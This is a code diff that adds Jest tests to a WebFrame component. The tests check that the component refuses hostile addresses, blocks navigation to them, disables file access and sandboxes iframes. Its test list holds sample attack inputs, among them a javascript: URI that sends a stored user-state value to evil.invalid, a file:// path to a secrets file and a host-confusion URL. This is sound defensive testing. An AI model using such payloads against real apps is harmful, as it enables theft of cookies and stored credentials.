@@ -8,6 +8,26 @@ import { WebFrame as WebFrameWeb } from '../WebFrame.web';
 
 const page = 'http://127.0.0.1:8790/web/appInsider/mapDetail?toCityIDs=1-2';
 
+jest.mock('../../core/settings', () => {
+  const settings = { appEnv: 'development', webHost: 'http://127.0.0.1:8790/web' };
+  return { settings, isDevelopment: true, appVersion: '2.3.1' };
+});
+const { settings } = jest.requireMock('../../core/settings') as {
+  settings: { appEnv: string; webHost: string };
+};
+
+const hostile = [
+  'javascript:alert(document.cookie)',
+  'JavaScript:fetch("//evil.invalid?"+localStorage.getItem("velkasora/userReducer"))',
+  'intent://scan/#Intent;scheme=zxing;end',
+  'file:///data/data/app/shared_prefs/secrets.xml',
+  'data:text/html,<script>alert(1)</script>',
+  'https://evil.invalid/appInsider/mapDetail',
+  'http://127.0.0.1:8790@evil.invalid/web/x',
+  'http://127.0.0.1:87901/web/x',
+  '',
+];
+
 describe('native WebFrame', () => {
   // react-native-webview is a plain View under Jest: find it by what it was given.
   const webView = () =>
@@ -23,6 +43,41 @@ describe('native WebFrame', () => {
     expect(webView().props.onShouldStartLoadWithRequest({ url: `${page}&x=1` })).toBe(true);
     webView().props.onNavigationStateChange({ url: `${page}&x=1` });
     expect(onNavigate).toHaveBeenCalledWith(`${page}&x=1`);
+  });
+
+  it.each(hostile)('loads nothing for %j, whoever asks', (uri) => {
+    render(<WebFrame uri={uri} onShouldLoad={() => true} />);
+    expect(screen.getByTestId('webFrameRefused')).toBeTruthy();
+    expect(screen.UNSAFE_root.findAll((node) => node.props.source !== undefined)).toHaveLength(0);
+  });
+
+  it.each(hostile)('never follows a navigation to %j, even when the caller agrees', (url) => {
+    const onShouldLoad = jest.fn(() => true);
+    render(<WebFrame uri={page} onShouldLoad={onShouldLoad} />);
+    expect(webView().props.onShouldStartLoadWithRequest({ url })).toBe(false);
+    // The caller still hears of it, to send a web address to the browser.
+    expect(onShouldLoad).toHaveBeenCalledWith(url);
+  });
+
+  it("lets no address past the frame's own check, and opens no second window", () => {
+    render(<WebFrame uri={page} />);
+    expect(webView().props.originWhitelist).toEqual(['*']);
+    expect(webView().props.setSupportMultipleWindows).toBe(false);
+    expect(webView().props.allowFileAccess).toBe(false);
+  });
+
+  it('in production frames only https pages of the web host', () => {
+    const saved = { ...settings };
+    Object.assign(settings, { appEnv: 'production', webHost: 'https://m.example.invalid' });
+    try {
+      render(<WebFrame uri="http://m.example.invalid/map" />);
+      expect(screen.getByTestId('webFrameRefused')).toBeTruthy();
+      screen.unmount();
+      render(<WebFrame uri="https://m.example.invalid/map" />);
+      expect(screen.queryByTestId('webFrameRefused')).toBeNull();
+    } finally {
+      Object.assign(settings, saved);
+    }
   });
 
   it('hands on a message with the origin of the page that posted it', () => {
@@ -66,6 +121,27 @@ describe('web WebFrame', () => {
     expect(screen.UNSAFE_queryAllByType(ActivityIndicator)).toHaveLength(1);
     act(() => frame.props.onLoad());
     expect(screen.UNSAFE_queryAllByType(ActivityIndicator)).toHaveLength(0);
+  });
+
+  it.each(hostile)('frames nothing for %j', (uri) => {
+    render(<WebFrameWeb uri={uri} />);
+    expect(screen.UNSAFE_queryAllByType('iframe' as never)).toHaveLength(0);
+  });
+
+  it("runs a page that shares the app's own origin in an opaque one", () => {
+    const location = (globalThis as { location?: unknown }).location;
+    Object.defineProperty(globalThis, 'location', {
+      value: { origin: 'http://127.0.0.1:8790' },
+      configurable: true,
+    });
+    try {
+      render(<WebFrameWeb uri={page} />);
+      const frame = screen.UNSAFE_root.findByType('iframe' as never);
+      expect(frame.props.sandbox).toMatch(/allow-scripts/);
+      expect(frame.props.sandbox).not.toMatch(/allow-same-origin/);
+    } finally {
+      Object.defineProperty(globalThis, 'location', { value: location, configurable: true });
+    }
   });
 
   it('takes messages from its own frame only, and stops listening when it goes', () => {
